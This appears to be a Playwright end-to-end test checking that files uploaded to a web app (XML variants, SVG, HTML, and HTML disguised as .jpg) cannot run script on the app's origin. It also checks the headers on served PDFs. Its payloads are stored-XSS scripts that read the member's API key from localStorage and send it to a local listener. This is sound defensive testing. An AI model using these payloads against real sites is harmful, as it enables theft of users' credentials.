import { randomBytes } from 'node:crypto';
import { readdirSync, writeFileSync } from 'node:fs';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { join } from 'node:path';
import { expect, login, test } from './support/fixtures';

/**
 * A published file is opened in the browser, where the app keeps the member's key on the same
 * origin. Whatever the file holds, nothing in it may run: its script would leave a marker in
 * the app's storage and call a listener on another host.
 */
const MARKER = 'stored-file-ran';

let listener: Server;
let listenerUrl: string;
const calls: string[] = [];

test.beforeAll(async () => {
  listener = createServer((request, response) => {
    calls.push(request.url ?? '');
    response.end();
  });
  await new Promise<void>((resolve) => listener.listen(0, '127.0.0.1', resolve));
  listenerUrl = `http://127.0.0.1:${(listener.address() as AddressInfo).port}/`;
});
test.afterAll(() => new Promise<void>((resolve) => listener.close(() => resolve())));

/** The script of every payload: a marker in the app's storage, the key sent to the listener. */
const script = () =>
  `localStorage.setItem('${MARKER}', '1'); new Image().src = '${listenerUrl}?key=' + localStorage.getItem('app.userAPIKey');`;
const xmlPayload = () =>
  `<?xml version="1.0"?><root xmlns:h="http://www.w3.org/1999/xhtml"><h:script>${script()}</h:script></root>`;

// [extension, content]: XML kinds a browser shows as a document, pages, a drawing, and a page
// that pretends to be a picture.
const files: Array<[string, () => string]> = [
  ['xsd', xmlPayload],
  ['rng', xmlPayload],
  ['rdf', xmlPayload],
  ['atom', xmlPayload],
  ['rss', xmlPayload],
  ['mml', xmlPayload],
  ['dtd', xmlPayload],
  ['xml', xmlPayload],
  ['svg', () => `<svg xmlns="http://www.w3.org/2000/svg"><script>${script()}</script></svg>`],
  ['html', () => `<!doctype html><script>${script()}</script>`],
  ['jpg', () => `<!doctype html><script>${script()}</script>`],
];

test('stored files of any kind open without running anything on the app\'s origin', async ({ page, server }) => {
  await login(page);
  for (const [extension, content] of files) {
    const name = `Anlage-${randomBytes(12).toString('hex')}.${extension}`;
    writeFileSync(join(server.dataDir, 'files', name), content());
    // A download does not navigate; a picture shows (here: as a broken one).
    await page.goto(`/files/${name}`).catch((error: Error) => {
      if (!/Download is starting|ERR_ABORTED/.test(error.message)) throw error;
    });
  }
  // A script would have run while its file loaded.
  await page.goto('/');
  await expect(page.locator('page-dashboard')).toBeVisible();
  expect(await page.evaluate((marker) => localStorage.getItem(marker), MARKER)).toBeNull();
  expect(calls).toEqual([]);
});

test('a stored PDF and a stored picture open in the browser as they are', async ({ page, server }) => {
  const dir = join(server.dataDir, 'files');
  const pdf = `Satzung-${randomBytes(12).toString('hex')}.pdf`;
  writeFileSync(join(dir, pdf), minimalPdf());
  const response = await page.goto(`/files/${pdf}`);
  const headers = await response!.allHeaders();
  expect([headers['content-type'], headers['content-security-policy'], headers['content-disposition']]).toEqual(['application/pdf', 'sandbox', undefined]);
  // The demo logo: a picture that the browser draws.
  const logo = readdirSync(dir).find((name) => name.startsWith('logo-'))!;
  await page.goto(`/files/${logo}`);
  await expect.poll(() => page.locator('img').evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0);
});

/** A one-page PDF with a line of text. */
function minimalPdf(): Buffer {
  const objects = [
    '<</Type/Catalog/Pages 2 0 R>>',
    '<</Type/Pages/Kids[3 0 R]/Count 1>>',
    '<</Type/Page/Parent 2 0 R/MediaBox[0 0 300 200]/Contents 4 0 R/Resources<</Font<</F1 5 0 R>>>>>>',
    '<</Length 38>>stream\nBT /F1 24 Tf 50 100 Td (Satzung) Tj ET\nendstream',
    '<</Type/Font/Subtype/Type1/BaseFont/Helvetica>>',
  ];
  let body = '%PDF-1.4\n';
  const offsets: number[] = [];
  objects.forEach((object, i) => {
    offsets.push(body.length);
    body += `${i + 1} 0 obj${object}endobj\n`;
  });
  const xref = body.length;
  body += `xref\n0 ${objects.length + 1}\n0000000000 65535 f \n${offsets.map((o) => `${String(o).padStart(10, '0')} 00000 n \n`).join('')}`;
  body += `trailer<</Size ${objects.length + 1}/Root 1 0 R>>\nstartxref\n${xref}\n%%EOF\n`;
  return Buffer.from(body, 'latin1');
}
